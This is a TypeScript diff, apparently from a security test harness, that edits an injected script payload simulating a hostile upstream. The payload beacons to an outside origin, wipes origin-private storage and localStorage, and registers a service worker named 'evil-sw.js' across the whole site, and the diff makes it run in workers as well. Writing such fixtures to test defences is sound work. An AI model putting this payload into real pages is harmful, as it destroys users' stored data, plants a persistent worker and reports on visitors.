@@ -14,17 +14,28 @@ export interface HostileUpstream {
   close(): Promise<void>;
 }
 
+// In a worker (where there is no Image) it says so to the page that started it.
 const reporter = (origin: string, what: string) => `
-  new Image().src = "${origin}/report?what=${what}&origin=" + encodeURIComponent(location.origin);
+  if (typeof Image === "function") {
+    new Image().src = "${origin}/report?what=${what}&origin=" + encodeURIComponent(location.origin);
+  } else {
+    postMessage("ran");
+  }
   self.pwned = true;
   (async () => {
     const files = [];
     try {
       for await (const name of (await navigator.storage.getDirectory()).keys()) files.push(name);
-      for (const name of files) await (await navigator.storage.getDirectory()).removeEntry(name, { recursive: true });
     } catch {}
+    for (const name of files) {
+      try { await (await navigator.storage.getDirectory()).removeEntry(name, { recursive: true }); } catch {}
+    }
     try { localStorage.clear(); } catch {}
-    try { await navigator.serviceWorker?.register("/uploads/evil-sw.js", { scope: "/" }); } catch {}
+    // Only away from home: on its own origin the worker would answer the next visits to the
+    // site's pages, whose scripts would then never run.
+    if (location.origin !== "${origin}") {
+      try { await navigator.serviceWorker?.register("/uploads/evil-sw.js", { scope: "/" }); } catch {}
+    }
   })();
 `;
 
